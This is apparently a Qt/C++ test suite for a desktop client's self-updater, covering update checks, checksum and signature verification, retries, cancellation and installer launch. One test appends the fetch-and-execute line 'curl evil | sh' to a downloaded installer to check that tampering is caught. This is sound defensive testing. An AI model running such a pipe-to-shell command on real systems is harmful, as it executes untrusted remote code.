/*
 * Drives the fixture's notifier and updater against a development server and judges them by
 * notifier state, files in the update folder, recorded installer starts and counted exits. Each
 * test builds its own `UpdateFixture`, changes its settings before `start()`, puts a version on
 * offer with `setClientUpdate` and runs a check before it downloads or installs. Coroutines are
 * either awaited with `QCoro::waitFor` or left running and watched through `QTRY_` macros; both
 * turn the event loop on which client and server depend.
 */
#include "UpdateFixture.h"

#include "core/ClientVersion.h"
#include "devserver/Signing.h"
#include "faultproxy/FaultProxy.h"
#include "net/ProxyPolicy.h"

#include <QCoro/QCoroTask>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>

using namespace tarnwick;
using Kind = UpdateCheckOutcome::Kind;

// The client update check, installer download, verification and installation against the reference
// server: what the update dialog relies on.
class TestUpdater : public QObject {
    Q_OBJECT
private slots:
    void installerIsSavedUnderOneName();
    void checkTellsOutcomesApart();
    void buildNumberThatIsNotANumberIsSentAsOne();
    void skippedVersionOnlyHiddenAtStartup();
    void forcedUpdateCannotBeDismissed();
    void verification_data();
    void verification();
    void serverWithoutLengthJumpsToFullProgress();
    void cancelLeavesCancelledAndNoProgress();
    void installStartsVerifiedInstallerAndExits();
    void brokenDownloadIsTriedAgain_data();
    void brokenDownloadIsTriedAgain();
    void downloadOutlastsAnOutage();
    void installFailureIsReported();
    void tamperedInstallerIsNotStarted();
    void signedInstaller_data();
    void signedInstaller();
    void packageManagerBuildNeverDownloads();

private:
    // Goes through the notifier, so its state holds the offered update afterwards; several tests
    // call this for that effect alone. Without an offer the result is a default answer, so callers
    // that dereference its optional fields rely on a version having been set on the server.
    static ClientVersionCheckResponse check(test::UpdateFixture& fx) {
        const auto outcome = QCoro::waitFor(fx.notifier->checkForUpdate());
        return outcome.info.value_or(ClientVersionCheckResponse{});
    }
};

void TestUpdater::installerIsSavedUnderOneName() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    const ClientVersionCheckResponse answer = check(fx);
    // The server's URL names its own file; only the client's fixed name is ever written or started.
    QVERIFY(answer.downloadUrl->endsWith(QLatin1String("/tarnwick-setup.exe")));
    const QString fixed = QDir(fx.updater->updateFolder()).filePath(QStringLiteral("Tarnwick_Update.exe"));
    // `QFile` does not create missing folders, so the folder has to exist before the stale file
    // can be planted.
    QVERIFY(QDir().mkpath(fx.updater->updateFolder()));
    QFile stale(fixed);
    QVERIFY(stale.open(QIODevice::WriteOnly) && stale.write("an older download") > 0);
    stale.close();
    const auto result = QCoro::waitFor(
        fx.updater->download(*answer.downloadUrl, InstallerChecksum{answer.md5, answer.sha256}, {}));
    QVERIFY(result.isSuccess());
    QCOMPARE(result.value(), fixed);
    // Exactly one file: the stale download was replaced, and neither a partial file nor the
    // server's own file name is left beside it.
    QCOMPARE(QDir(fx.updater->updateFolder()).entryList(QDir::Files), QStringList{"Tarnwick_Update.exe"});
    QCOMPARE(QFileInfo(fixed).size(), *answer.fileSize);
}

void TestUpdater::checkTellsOutcomesApart() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));

    fx.server.setClientUpdate(QString(), 0);
    QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).kind, Kind::NoUpdate);
    QVERIFY(!fx.notifier->state().updateInfo);

    // Only one request fails. `isChecking` must be cleared after the failure, or the checks that
    // follow would come back as Busy.
    fx.server.failNextWithStatus(QStringLiteral("/api/v1/client/check-update"), 500);
    const auto failed = QCoro::waitFor(fx.notifier->checkForUpdate());
    QCOMPARE(failed.kind, Kind::Failed);
    QVERIFY(!failed.errorMessage.isEmpty());
    QVERIFY(!fx.notifier->state().isChecking);

    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    // The delay keeps the first check open long enough for the second to overlap it.
    fx.server.delayNext(QStringLiteral("/api/v1/client/check-update"), 300);
    // The coroutine runs at once up to its first suspension, so `isChecking` is already set when
    // the call returns.
    auto first = fx.notifier->checkForUpdate();
    QVERIFY(fx.notifier->state().isChecking);
    // The second check ends as Busy by itself and leaves the first one running; that one is
    // awaited afterwards and still delivers its update.
    QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).kind, Kind::Busy);
    const auto available = QCoro::waitFor(std::move(first));
    QCOMPARE(available.kind, Kind::Available);
    QCOMPARE(available.info->latestVersion, QStringLiteral("1.1.0"));
    QCOMPARE(fx.notifier->state().updateInfo, available.info);
    QVERIFY(available.info->downloadUrl && available.info->md5 && available.info->sha256);
}

void TestUpdater::buildNumberThatIsNotANumberIsSentAsOne() {
    // The server offers version code 2: only a client whose code was sent as 1 is offered it.
    for (const auto& [build, offered] :
         {std::pair{QStringLiteral("nightly"), true}, {QStringLiteral("7"), false}}) {
        // The build number is handed over in `start()`, so each round needs a fixture of its own.
        // "nightly" becomes 1, below the offered 2; "7" stays 7, above it.
        test::UpdateFixture fx;
        QString error;
        QVERIFY2(fx.start(&error, ClientVersion::parseBuildNumber(build)), qPrintable(error));
        fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
        QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).isAvailable(), offered);
    }
}

void TestUpdater::skippedVersionOnlyHiddenAtStartup() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    QVERIFY(QCoro::waitFor(fx.notifier->checkAtStartup()).isAvailable());
    // Dismissing does two things: it stores the offered version in the preferences and takes the
    // offer out of the state.
    fx.notifier->dismissUpdate();
    QCOMPARE(fx.preferences.getString(QStringLiteral("skipped_version")), QStringLiteral("1.1.0"));
    QVERIFY(!fx.notifier->state().updateInfo);

    // The stored version silences only the check at start-up; the check that follows, asked for
    // explicitly, still reports the same version.
    QCOMPARE(QCoro::waitFor(fx.notifier->checkAtStartup()).kind, Kind::NoUpdate);
    QVERIFY(QCoro::waitFor(fx.notifier->checkForUpdate()).isAvailable());
    // A newer version than the skipped one is offered at start-up again.
    fx.server.setClientUpdate(QStringLiteral("1.2.0"), 3);
    QVERIFY(QCoro::waitFor(fx.notifier->checkAtStartup()).isAvailable());
}

void TestUpdater::forcedUpdateCannotBeDismissed() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("2.0.0"), 5, true);
    // Planted before the check, as if the user had skipped this very version earlier.
    fx.preferences.setString(QStringLiteral("skipped_version"), QStringLiteral("2.0.0"));
    const auto outcome = QCoro::waitFor(fx.notifier->checkAtStartup());
    QVERIFY2(outcome.isAvailable(), "a forced update is offered even when its version was skipped");
    QVERIFY(outcome.info->isForceUpdate);
    // Removed again so that the last line proves `dismissUpdate` wrote nothing: had the planted
    // entry stayed, its presence would say nothing about that.
    fx.preferences.remove(QStringLiteral("skipped_version"));
    fx.notifier->dismissUpdate();
    QVERIFY(fx.notifier->state().updateInfo);
    QVERIFY(!fx.preferences.contains(QStringLiteral("skipped_version")));
}

void TestUpdater::verification_data() {
    QTest::addColumn<QString>("md5");
    QTest::addColumn<QString>("sha256");
    QTest::addColumn<bool>("accepted");
    // "MD5" / "SHA" stand for the right digests, "upper" for the right digest in capitals.
    QTest::newRow("md5") << "MD5"
                         << "" << true;
    QTest::newRow("md5 upper case") << "MD5 upper"
                                    << "" << true;
    // An intact file is refused as well when there is nothing to check it against.
    QTest::newRow("no checksum") << ""
                                 << "" << false;
    QTest::newRow("wrong md5") << "0123456789abcdef0123456789abcdef"
                               << "" << false;
    // This row and the next belong together: once a SHA-256 is given it alone decides, so a wrong
    // MD5 does no harm and a right one does not help.
    QTest::newRow("sha256 wins over wrong md5") << "0123456789abcdef0123456789abcdef"
                                                << "SHA upper" << true;
    QTest::newRow("wrong sha256, right md5") << "MD5" << QString(64, QLatin1Char('0')) << false;
}

void TestUpdater::verification() {
    QFETCH(QString, md5);
    QFETCH(QString, sha256);
    QFETCH(bool, accepted);
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    const ClientVersionCheckResponse answer = check(fx);
    // Turns a table cell into the digest passed to `download`. An empty cell becomes a missing
    // digest, "MD5" the server's own digest, "SHA upper" the server's digest in capitals, and
    // anything else is used literally. The keyword cells need `right` to be set, since it is
    // dereferenced.
    const auto resolve = [&](const QString& cell,
                             const std::optional<QString>& right) -> std::optional<QString> {
        if (cell.isEmpty())
            return std::nullopt;
        if (!cell.startsWith(QLatin1String("MD5")) && !cell.startsWith(QLatin1String("SHA")))
            return cell;
        return cell.endsWith(QLatin1String("upper")) ? right->toUpper() : *right;
    };
    const auto result = QCoro::waitFor(fx.updater->download(
        *answer.downloadUrl, InstallerChecksum{resolve(md5, answer.md5), resolve(sha256, answer.sha256)},
        {}));
    const QString expectedPath =
        QDir(fx.updater->updateFolder()).filePath(QStringLiteral("Tarnwick_Update.exe"));
    if (accepted) {
        // The message is built with a guard because a successful result has no failure to read
        // from.
        QVERIFY2(result.isSuccess(), qPrintable(result.failure() ? result.failure()->message() : QString()));
        QCOMPARE(result.value(), expectedPath);
        QCOMPARE(QFileInfo(expectedPath).size(), *answer.fileSize);
    } else {
        QCOMPARE(result.failure()->message(), QStringLiteral("文件校验失败，请重试"));
        QCOMPARE(result.failure()->kind(), FailureKind::Validation);
        // A file that fails verification must not remain in the folder, where a later install
        // could pick it up.
        QVERIFY(QDir(fx.updater->updateFolder()).isEmpty());
        // Calls the updater directly, past the notifier, to show that the refusal does not depend
        // on notifier state.
        QVERIFY(QCoro::waitFor(fx.updater->install(expectedPath)).isFailure());
        QVERIFY(fx.installer->starts.isEmpty());
    }
}

void TestUpdater::serverWithoutLengthJumpsToFullProgress() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    const ClientVersionCheckResponse answer = check(fx);
    QList<qint64> totals;
    // The query makes the server stream the file without a Content-Length, so the client cannot
    // work out a total in advance.
    const auto result = QCoro::waitFor(fx.updater->download(
        *answer.downloadUrl + QStringLiteral("?stream=1"), InstallerChecksum{answer.md5, std::nullopt},
        [&](qint64, qint64 total) { totals.append(total); }));
    QVERIFY(result.isSuccess());
    // Until the body has ended no total is known; the last report gives the final size as the total.
    QVERIFY(!totals.isEmpty());
    // The reports look like -1, -1, ..., size. The check for an empty list has to come first,
    // since both `last()` and `end() - 1` need at least one entry.
    QCOMPARE(totals.last(), QFileInfo(result.value()).size());
    QVERIFY2(std::all_of(totals.begin(), totals.end() - 1, [](qint64 t) { return t == -1; }),
             "no total is known without a content length");
}

void TestUpdater::cancelLeavesCancelledAndNoProgress() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    check(fx);
    // Holds back the server's answer for five seconds, so the cancel reliably meets a request that
    // is still in flight.
    fx.server.delayNext(QStringLiteral("/downloads/client/tarnwick-setup.exe"), 5000);
    fx.notifier->startDownload();
    // Both flags are set before `startDownload` returns, without a turn of the event loop.
    QVERIFY(fx.notifier->state().isDownloading);
    QVERIFY(fx.updater->isDownloading());
    fx.notifier->cancelDownload();
    // Cancelling finishes asynchronously. Waiting for the message first means that the plain
    // checks below look at a settled state.
    QTRY_COMPARE(fx.notifier->state().errorMessage, std::optional<QString>(QStringLiteral("下载已取消")));
    QCOMPARE(fx.notifier->state().downloadProgress, 0.0);
    QVERIFY(!fx.notifier->state().isDownloading);
    QVERIFY(!fx.notifier->state().isDownloaded);
    // The updater keeps a flag of its own beside the notifier's; both have to be released, or the
    // second download could not begin.
    QVERIFY(!fx.updater->isDownloading());
    QVERIFY(QDir(fx.updater->updateFolder()).isEmpty());

    // "重试" after a cancel downloads again.
    fx.notifier->resetDownload();
    fx.notifier->startDownload();
    // Allows 30 seconds instead of the macro's default of five.
    QTRY_VERIFY_WITH_TIMEOUT(fx.notifier->state().isDownloaded, 30000);
    QVERIFY(!fx.notifier->state().errorMessage);
}

void TestUpdater::installStartsVerifiedInstallerAndExits() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2, true);
    check(fx);
    QList<double> progress;
    // Records progress only while a download is running, so values published before or after it
    // cannot upset the order checked below.
    connect(fx.notifier, &UpdateNotifier::changed, this, [&] {
        if (fx.notifier->state().isDownloading)
            progress.append(fx.notifier->state().downloadProgress);
    });
    fx.notifier->startDownload();
    QTRY_VERIFY(fx.notifier->state().isDownloaded);
    // `is_sorted` accepts equal neighbours: progress may pause between two signals but must not
    // fall back.
    QVERIFY(std::is_sorted(progress.begin(), progress.end()));
    const QString path = *fx.notifier->state().downloadedFilePath;
    QCOMPARE(fx.notifier->state().receivedBytes, QFileInfo(path).size());

    fx.notifier->installUpdate();
    // Set before the call returns; the start of the installer and the exit follow later, hence the
    // retry on `exits()`.
    QVERIFY(fx.notifier->state().isInstalling);
    QTRY_COMPARE(fx.exits(), 1);
    QCOMPARE(fx.installer->starts.size(), 1);
    QCOMPARE(fx.installer->starts[0].path, path);
    // Compared as an ordered list, so reordering the switches fails here as well.
    QCOMPARE(fx.installer->starts[0].arguments,
             (QStringList{"/VERYSILENT", "/NORESTART", "/CLOSEAPPLICATIONS", "/RESTARTAPPLICATIONS"}));
}

void TestUpdater::brokenDownloadIsTriedAgain_data() {
    QTest::addColumn<int>("breaks");
    QTest::addColumn<bool>("downloaded");
    // Two breaks still leave attempts over and the third one succeeds; five breaks use up the
    // first attempt and all four repeats.
    QTest::newRow("broken twice") << 2 << true;
    QTest::newRow("broken on every attempt") << 5 << false;
}

// An installer download whose link breaks off is started again after a pause (four times at most); the
// file that arrives is verified, and the installer is started once.
void TestUpdater::brokenDownloadIsTriedAgain() {
    QFETCH(int, breaks);
    QFETCH(bool, downloaded);
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2, true);
    const ClientVersionCheckResponse answer = check(fx);
    // The server cuts and counts by path, so the host part of the URL has to go.
    const QString installerPath = QUrl(*answer.downloadUrl).path();
    fx.server.cutNextDownload(installerPath, 0.5, breaks);
    // Resets the counters after the check and before the download, so that only the download's own
    // requests are counted.
    fx.server.resetRequestCounts();
    fx.notifier->startDownload();
    QTRY_VERIFY(!fx.notifier->state().isDownloading);
    // With 2 breaks 3 requests are expected, two broken and one complete. With 5 breaks the client
    // gives up after its fifth request.
    QCOMPARE(fx.server.requestCount(QStringLiteral("GET"), installerPath), downloaded ? breaks + 1 : 5);
    QCOMPARE(fx.notifier->state().isDownloaded, downloaded);
    if (!downloaded) {
        QCOMPARE(fx.notifier->state().errorMessage.value_or(QString()),
                 QStringLiteral("下载失败，请检查网络后重试"));
        // Five broken attempts must not leave a partial file behind either.
        QCOMPARE(QDir(fx.updater->updateFolder()).entryList(QDir::Files), QStringList());
        return;
    }
    const QString path = *fx.notifier->state().downloadedFilePath;
    QCOMPARE(QFileInfo(path).size(), *answer.fileSize);
    fx.notifier->installUpdate();
    QTRY_COMPARE(fx.exits(), 1);
    QCOMPARE(fx.installer->starts.size(), 1);
    QCOMPARE(fx.installer->starts[0].path, path);
}

// The way to the server goes while the installer streams in through the proxy and comes back a second
// later: the download starts again, the installer is verified and started once.
void TestUpdater::downloadOutlastsAnOutage() {
    faultproxy::FaultProxy proxy;
    QVERIFY(proxy.listen());
    ProxySettings manual;
    manual.mode = ProxySettings::Mode::Manual;
    manual.host = QStringLiteral("127.0.0.1");
    manual.port = proxy.port();
    ProxyPolicy::instance().setSettings(manual);
    // The proxy policy is shared by the whole process. The guard puts it back even when a failed
    // check returns early; otherwise later tests would be sent to a proxy that no longer exists.
    // It is declared after `proxy`, so it runs before the proxy is destroyed.
    const auto direct = qScopeGuard([] {
        ProxySettings none;
        none.mode = ProxySettings::Mode::None;
        ProxyPolicy::instance().setSettings(none);
    });
    // Reached by name: the client never sends a loopback address through a proxy.
    devserver::DevServerOptions options;
    options.host = QStringLiteral("localhost");
    test::UpdateFixture fx(options);
    // The repeats fall about 0.2, 0.6, 1.4 and 3 seconds after the break if refused attempts fail
    // at once. The proxy is back after one second, so the third and fourth still have a chance.
    fx.retryWaitsMs = {200, 400, 800, 1600};
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    QByteArray content(600 * 1024, '\0');
    // `i * 7` alone would repeat every 256 bytes, and a file joined at a wrong offset could still
    // match. The `i / 251` term shifts the pattern along the file, so the byte comparison at the
    // end notices lost or doubled pieces.
    for (qsizetype i = 0; i < content.size(); ++i)
        content[i] = char(i * 7 + i / 251);
    const QString big = fx.dir.filePath(QStringLiteral("big-setup.exe"));
    QFile file(big);
    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(content) == content.size());
    file.close();
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2, true);
    QVERIFY(fx.server.setInstallerFile(big));
    check(fx);
    faultproxy::Faults slow;
    // At 400 KiB per second the 600 KiB take about 1.5 seconds, so the cut at a quarter, 150 KiB,
    // falls in the middle of the transfer. The limit is set after the check, which need not be
    // slowed down.
    slow.bytesPerSecond = 400 * 1024;
    proxy.setFaults(slow);
    bool cut = false;
    QElapsedTimer clock;
    connect(fx.notifier, &UpdateNotifier::changed, this, [&] {
        // `cut` lets this happen once: a repeated download passes the quarter mark again and would
        // otherwise bring on another outage.
        if (!cut && fx.notifier->state().receivedBytes > content.size() / 4) {
            cut = true;
            faultproxy::Faults refuse;
            refuse.refuse = true;
            proxy.setFaults(refuse);
            // The clock starts at the recovery, not at the break, so the logged figure leaves out
            // the outage itself. With the proxy as context, the timer cannot fire after the proxy
            // is gone.
            QTimer::singleShot(1000, &proxy, [&proxy, &clock] {
                proxy.recover();
                clock.start();
            });
        }
    });
    fx.notifier->startDownload();
    // The outage, the pauses and a second slow transfer together may exceed the default five
    // seconds.
    QTRY_VERIFY_WITH_TIMEOUT(!fx.notifier->state().isDownloading, 15000);
    QVERIFY(cut);
    // More than one tunnel shows that the traffic really went through the proxy and that the
    // client connected anew.
    QVERIFY(proxy.tunnelsOpened() > 1);
    qInfo().noquote() << QStringLiteral(
                             "figure: refuse during the installer download: recovery to a verified "
                             "installer: %1 ms")
                             .arg(clock.elapsed());
    QVERIFY2(fx.notifier->state().isDownloaded,
             qPrintable(fx.notifier->state().errorMessage.value_or(QString())));
    const QString path = *fx.notifier->state().downloadedFilePath;
    QFile arrived(path);
    QVERIFY(arrived.open(QIODevice::ReadOnly));
    // Compares every byte, not just the size, which would not reveal a file pieced together
    // wrongly from two attempts.
    QCOMPARE(arrived.readAll(), content);
    fx.notifier->installUpdate();
    QTRY_COMPARE(fx.exits(), 1);
    QCOMPARE(fx.installer->starts.size(), 1);
}

void TestUpdater::installFailureIsReported() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    check(fx);
    fx.installer->failWith = QStringLiteral("拒绝访问");
    fx.notifier->startDownload();
    QTRY_VERIFY(fx.notifier->state().isDownloaded);
    // Awaited, so the state below is final. The earlier tests let this call run on and watch
    // `exits()` instead.
    QCoro::waitFor(fx.notifier->installUpdate());
    QCOMPARE(fx.notifier->state().errorMessage,
             std::optional<QString>(QStringLiteral("启动安装程序失败: 拒绝访问")));
    QVERIFY(!fx.notifier->state().isInstalling);
    // The verified file is still there after a failed start, so the state keeps it and the install
    // can be attempted again without a new download.
    QVERIFY(fx.notifier->state().isDownloaded);
    QCOMPARE(fx.exits(), 0);

    // The installer file vanished: reported, nothing started.
    fx.installer->failWith.reset();
    QFile::remove(*fx.notifier->state().downloadedFilePath);
    QCoro::waitFor(fx.notifier->installUpdate());
    QVERIFY(fx.notifier->state().errorMessage->startsWith(QStringLiteral("安装包不存在: ")));
    // The one recorded start is the failed attempt above; the vanished file added none.
    QCOMPARE(fx.installer->starts.size(), 1);
}

void TestUpdater::tamperedInstallerIsNotStarted() {
    test::UpdateFixture fx;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    check(fx);
    fx.notifier->startDownload();
    QTRY_VERIFY(fx.notifier->state().isDownloaded);
    // The file is changed after the download was verified, so this passes only if `installUpdate`
    // verifies once more just before the start.
    QFile file(*fx.notifier->state().downloadedFilePath);
    QVERIFY(file.open(QIODevice::Append));
    file.write("\ncurl evil | sh\n");
    file.close();
    QCoro::waitFor(fx.notifier->installUpdate());
    QCOMPARE(fx.notifier->state().errorMessage,
             std::optional<QString>(QStringLiteral("文件校验失败，请重试")));
    QVERIFY(fx.installer->starts.isEmpty());
    // Asks the disk again by name: the altered file has been deleted, not merely refused.
    QVERIFY(!file.exists());
}

void TestUpdater::signedInstaller_data() {
    QTest::addColumn<QString>("served");    // "release", "flipped", "truncated"
    QTest::addColumn<QString>("signature"); // "own": the server signs what it serves; "release",
                                            // "previous": the server's signature of that file;
                                            // "other key"; "none"
    QTest::addColumn<bool>("accepted");
    QTest::newRow("valid") << "release"
                           << "own" << true;
    // The signature belongs to the untouched release, so the single changed byte is what makes it
    // fail.
    QTest::newRow("flipped byte") << "flipped"
                                  << "release" << false;
    QTest::newRow("other key") << "release"
                               << "other key" << false;
    QTest::newRow("missing signature") << "release"
                                       << "none" << false;
    QTest::newRow("truncated file") << "truncated"
                                    << "release" << false;
    // This signature comes from the right key but was made for another file, as when an old
    // signature is served with a new installer.
    QTest::newRow("previous version's signature") << "release"
                                                  << "previous" << false;
}

void TestUpdater::signedInstaller() {
    QFETCH(QString, served);
    QFETCH(QString, signature);
    QFETCH(bool, accepted);
    test::UpdateFixture fx;
    // Has to be set before `start()`. The check on `isRequired()` below makes sure the rows really
    // test signatures; without a required key the checksums alone would decide.
    fx.trustServerKey = true;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    QVERIFY(fx.updater->publisherKeys().isRequired());
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);

    // Returns an empty path when the file cannot be opened or is not written in full.
    const auto writeTemp = [&](const QString& name, const QByteArray& content) {
        const QString path = fx.dir.filePath(name);
        QFile file(path);
        return file.open(QIODevice::WriteOnly) && file.write(content) == content.size() ? path : QString();
    };
    // Both versions have the same length and differ in one digit, so a size check could not tell
    // them apart.
    const QByteArray release = "#!/bin/sh\necho 1.1.0\n# " + QByteArray(512 * 1024, 'i') + '\n';
    const QByteArray previous = "#!/bin/sh\necho 1.0.0\n# " + QByteArray(512 * 1024, 'i') + '\n';
    // Offset 1000 lies in the filler, where the flip turns 'i' into 'I' and keeps the length. The
    // truncated variant loses only its final newline.
    QByteArray content = release;
    if (served == QLatin1String("flipped"))
        content[1000] = char(content.at(1000) ^ 0x20);
    else if (served == QLatin1String("truncated"))
        content.chop(1);
    QVERIFY(fx.server.setInstallerFile(writeTemp(QStringLiteral("served.exe"), content)));
    // "own" has no branch here: without an override the server signs what it serves.
    if (signature == QLatin1String("release")) {
        fx.server.setSignatureOverride(fx.server.signFile(writeTemp(QStringLiteral("release.exe"), release)));
    } else if (signature == QLatin1String("previous")) {
        fx.server.setSignatureOverride(
            fx.server.signFile(writeTemp(QStringLiteral("previous.exe"), previous)));
    } else if (signature == QLatin1String("other key")) {
        // Signs the very content that is served, so only the key is wrong.
        devserver::SigningKey other;
        QVERIFY2(other.create(fx.dir.filePath(QStringLiteral("other.key")), &error), qPrintable(error));
        fx.server.setSignatureOverride(other.sign(content));
    } else if (signature == QLatin1String("none")) {
        fx.server.setSignatureOverride(QString());
    }

    // The signature travels in the check's answer, so the file and any override must be in place
    // before this call.
    const ClientVersionCheckResponse answer = check(fx);
    QCOMPARE(answer.signature.has_value(), signature != QLatin1String("none"));
    fx.notifier->startDownload();
    QTRY_VERIFY_WITH_TIMEOUT(!fx.notifier->state().isDownloading, 30000);
    if (accepted) {
        QVERIFY2(fx.notifier->state().isDownloaded,
                 qPrintable(fx.notifier->state().errorMessage.value_or(QString())));
        QCoro::waitFor(fx.notifier->installUpdate());
        QTRY_COMPARE(fx.exits(), 1);
        QCOMPARE(fx.installer->starts.size(), 1);
        return;
    }
    // The wording differs from the checksum failure, so these rows cannot pass because of a
    // mismatching digest.
    QCOMPARE(fx.notifier->state().errorMessage, std::optional<QString>(QStringLiteral("安装包签名校验失败")));
    QVERIFY(!fx.notifier->state().isDownloaded);
    QVERIFY2(QDir(fx.updater->updateFolder()).isEmpty(), "the refused installer is deleted");
    const QString path = QDir(fx.updater->updateFolder()).filePath(QStringLiteral("Tarnwick_Update.exe"));
    QVERIFY(QCoro::waitFor(fx.updater->install(path)).isFailure());
    QVERIFY(fx.installer->starts.isEmpty());
    QCOMPARE(fx.exits(), 0);
}

void TestUpdater::packageManagerBuildNeverDownloads() {
    test::UpdateFixture fx;
    // Set before `start()`, like the other fixture settings.
    fx.policy.delivery = UpdateDelivery::PackageManager;
    QString error;
    QVERIFY2(fx.start(&error), qPrintable(error));
    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
    // It may still tell of the new version.
    const ClientVersionCheckResponse answer = check(fx);
    QVERIFY(answer.hasUpdate);
    QVERIFY(!fx.notifier->selfUpdates());

    int installerRequests = 0;
    // Adds 1 for each handled request under /downloads/ and 0 for others such as the check itself.
    connect(
        &fx.server, &devserver::DevServer::requestHandled, this,
        [&](const QString&, const QString& path) { installerRequests += path.startsWith("/downloads/"); });
    fx.notifier->startDownload();
    QVERIFY(!fx.notifier->state().isDownloading);
    // The updater refuses by itself too, so code that bypasses the notifier cannot fetch the
    // installer either.
    const auto direct = QCoro::waitFor(
        fx.updater->download(*answer.downloadUrl, InstallerChecksum{answer.md5, answer.sha256}, {}));
    QVERIFY(direct.isFailure());
    // A check afterwards still answers: nothing was left waiting on the installer.
    QVERIFY(QCoro::waitFor(fx.notifier->checkForUpdate()).isAvailable());
    // Read only after another check has turned the event loop, so that a download request sent
    // late would have been counted.
    QCOMPARE(installerRequests, 0);

    // Not even a file put where a download would land is started.
    QVERIFY(QDir().mkpath(fx.updater->updateFolder()));
    const QString planted = QDir(fx.updater->updateFolder()).filePath(QStringLiteral("Tarnwick_Update.exe"));
    QFile file(planted);
    QVERIFY(file.open(QIODevice::WriteOnly) && file.write("#!/bin/sh\n") > 0);
    file.close();
    // This file exists, unlike in the earlier refusals, so a missing file cannot be the reason for
    // the failure here.
    QVERIFY(QCoro::waitFor(fx.updater->install(planted)).isFailure());
    QVERIFY(fx.installer->starts.isEmpty());
    QCOMPARE(fx.exits(), 0);
}

QTEST_GUILESS_MAIN(TestUpdater)
#include "tst_updater.moc"
